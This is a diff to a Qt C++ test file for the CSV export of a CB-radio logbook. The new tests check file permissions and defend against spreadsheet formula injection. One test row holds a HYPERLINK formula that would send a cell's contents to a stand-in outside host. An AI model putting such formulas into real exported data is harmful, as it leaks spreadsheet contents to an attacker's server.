@@ -1,44 +1,18 @@
 #include "Csv.h"
+#include "testsupport.h"
 
+#include <QFileInfo>
 #include <QTemporaryDir>
 #include <QtTest>
 
 namespace {
-// A plain CSV reader as spreadsheet programs read these files: ";" between
-// fields, fields in double quotes may hold ";", line breaks and doubled quotes.
-QList<QStringList> parseCsv(const QString& text)
+// A cell's lines as the overview gives them: the parts around its first "|".
+QStringList lines(const QString& cell)
 {
-    QList<QStringList> records;
-    QStringList record;
-    QString field;
-    bool inQuotes = false;
-    for (qsizetype i = 0; i < text.size(); ++i) {
-        const QChar c = text[i];
-        if (inQuotes) {
-            if (c == QLatin1Char('"') && i + 1 < text.size() && text[i + 1] == QLatin1Char('"')) {
-                field += c;
-                ++i;
-            } else if (c == QLatin1Char('"')) {
-                inQuotes = false;
-            } else {
-                field += c;
-            }
-        } else if (c == QLatin1Char('"')) {
-            inQuotes = true;
-        } else if (c == QLatin1Char(';')) {
-            record << field;
-            field.clear();
-        } else if (c == QLatin1Char('\r') && i + 1 < text.size() && text[i + 1] == QLatin1Char('\n')) {
-            record << field;
-            field.clear();
-            records << record;
-            record.clear();
-            ++i;
-        } else {
-            field += c;
-        }
-    }
-    return records;
+    const qsizetype bar = cell.indexOf(QLatin1Char('|'));
+    if (bar < 0)
+        return {cell};
+    return {cell.left(bar), cell.mid(bar + 1)};
 }
 } // namespace
 
@@ -49,7 +23,7 @@ private slots:
     {
         const QStringList titles{"Nr",       "Datum|Zeit",        "Kanal|Frequenz", "Mode|Dauer", "Station|Operator",
                                  "QTH|Land", "R/S (RX)|R/S (TX)", "DX|QSL",         "Flagge",     "Bemerkung"};
-        const QString text = GridToCsvText(1, 10, [&](int col, int) { return titles[col]; });
+        const QString text = GridToCsvText(1, 10, [&](int col, int) { return lines(titles[col]); });
         QCOMPARE(text, QStringLiteral("\"Nr\";\"Datum\r\nZeit\";\"Kanal\r\nFrequenz\";\"Mode\r\nDauer\";\"Station\r\n"
                                       "Operator\";\"QTH\r\nLand\";\"R/S (RX)\r\nR/S (TX)\";\"DX\r\nQSL\";\"Flagge\";"
                                       "\"Bemerkung\"\r\n"));
@@ -59,7 +33,7 @@ private slots:
     {
         const QStringList cells{"1", "05.03.2024|14:07", "7|", "FM|", "Jürgen|Öz", "QTH|Österreich", "59|57", "X|",
                                 "",  "a;b \"q\" ß"};
-        const QString text = GridToCsvText(1, 10, [&](int col, int) { return cells[col]; });
+        const QString text = GridToCsvText(1, 10, [&](int col, int) { return lines(cells[col]); });
         const QByteArray bytes = ToWindows1252(text);
         QCOMPARE(bytes, QByteArray("\"1\";\"05.03.2024\r\n14:07\";\"7\r\n\";\"FM\r\n\";\"J\xFCrgen\r\n\xD6z\";\"QTH\r\n"
                                    "\xD6sterreich\";\"59\r\n57\";\"X\r\n\";\"\";\"a;b \"\"q\"\" \xDF\"\r\n"));
@@ -73,8 +47,8 @@ private slots:
             {"1", "05.03.2024|14:07", "Alpha \"Eins\"|Op", "x;y", "Zeile 1\r\nZeile 2\nZeile 3"},
             {"2", "\"", "\"\"", ";", ""},
         };
-        const QString text = GridToCsvText(2, 5, [&](int col, int row) { return rows[row][col]; });
-        const QList<QStringList> back = parseCsv(text);
+        const QString text = GridToCsvText(2, 5, [&](int col, int row) { return lines(rows[row][col]); });
+        const QList<QStringList> back = ParseCsv(text);
         QCOMPARE(back.size(), 2);
         for (int r = 0; r < 2; ++r) {
             QStringList expected = rows[r];
@@ -83,16 +57,52 @@ private slots:
             QCOMPARE(back[r], expected);
         }
         const QString list = ListToCsvText({"CB-Stationen"}, {"Nr", "Station"}, {{"", "Alpha \"Eins\"; 2"}});
-        QCOMPARE(parseCsv(list).last(), QStringList({"1", "Alpha \"Eins\"; 2"}));
+        QCOMPARE(ParseCsv(list).last(), QStringList({"1", "Alpha \"Eins\"; 2"}));
     }
 
-    void secondBarOfACellMovesOn()
+    // A spreadsheet must not run a value as a formula: a value that begins
+    // like one gets an apostrophe, at the start of the field and of the
+    // second line of a two-line cell alike. NUL bytes are dropped; a "|" in
+    // a value stays.
+    void valuesReadBackAsText_data()
     {
-        const QStringList cells{"a|b|c", "d"};
-        QCOMPARE(GridToCsvText(1, 2, [&](int col, int) { return cells[col]; }),
-                 QStringLiteral("\"a\r\nb\r\nc\";\"d\"\r\n"));
-        QCOMPARE(GridToCsvText(1, 1, [](int, int) { return QStringLiteral("x|y|z"); }),
-                 QStringLiteral("\"x\r\ny|z\"\r\n"));
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QString>("expected");
+        QTest::newRow("link") << "=HYPERLINK(\"http://x.example\"&A1;\"klick\")"
+                              << "'=HYPERLINK(\"http://x.example\"&A1;\"klick\")";
+        QTest::newRow("plus") << "+49 30 1234"
+                              << "'+49 30 1234";
+        QTest::newRow("minus") << "-2+3"
+                               << "'-2+3";
+        QTest::newRow("at") << "@SUMME(A1)"
+                            << "'@SUMME(A1)";
+        QTest::newRow("tab") << "\t=1"
+                             << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1"
+                                         << "'\r=1";
+        QTest::newRow("NUL") << QStringLiteral("a\0b") << "ab";
+        QTest::newRow("NUL before formula") << QStringLiteral("\0=1") << "'=1";
+        QTest::newRow("bar") << "a|b|c"
+                             << "a|b|c";
+        QTest::newRow("formula later") << "Kanal 9 = gut"
+                                       << "Kanal 9 = gut";
+        QTest::newRow("apostrophe") << "'=1"
+                                    << "'=1";
+        QTest::newRow("empty") << ""
+                               << "";
+    }
+    void valuesReadBackAsText()
+    {
+        QFETCH(QString, value);
+        QFETCH(QString, expected);
+        const QStringList cells[] = {{value}, {value, value}, {QStringLiteral("x"), value}};
+        const QString grid = GridToCsvText(1, 3, [&](int col, int) { return cells[col]; });
+        const QList<QStringList> back = ParseCsv(grid);
+        QCOMPARE(back.size(), 1);
+        QCOMPARE(back[0], QStringList({expected, expected + "\r\n" + expected, "x\r\n" + expected}));
+
+        const QString list = ListToCsvText({value}, {"Nr", value}, {{"", value}});
+        QCOMPARE(ParseCsv(list), QList<QStringList>({{expected}, {""}, {""}, {"Nr", expected}, {"1", expected}}));
     }
 
     void listFile()
@@ -141,6 +151,23 @@ private slots:
         QVERIFY(!r);
         QVERIFY(r.message().startsWith(
             QStringLiteral("Die Datei \"%1\" konnte nicht geschrieben werden.\n\n").arg(missing)));
+    }
+
+    // The export quotes the logbook: a new file is the owner's alone; a file
+    // it replaces keeps the mode the owner gave it.
+    void newFilesAreTheOwnersOnly()
+    {
+        QTemporaryDir dir;
+        const QString file = dir.filePath(QStringLiteral("x.csv"));
+        // Owner, group and others; the "user" bits repeat the owner's.
+        auto mode = [&file] { return QFileInfo(file).permissions().toInt() & 0x7077; };
+        QVERIFY(WriteCsvFile(file, QStringLiteral("a")));
+        const auto own = QFileDevice::ReadOwner | QFileDevice::WriteOwner;
+        QCOMPARE(mode(), own.toInt());
+        const auto shared = own | QFileDevice::ReadGroup | QFileDevice::ReadOther;
+        QVERIFY(QFile::setPermissions(file, shared));
+        QVERIFY(WriteCsvFile(file, QStringLiteral("b")));
+        QCOMPARE(mode(), shared.toInt());
     }
 };
 
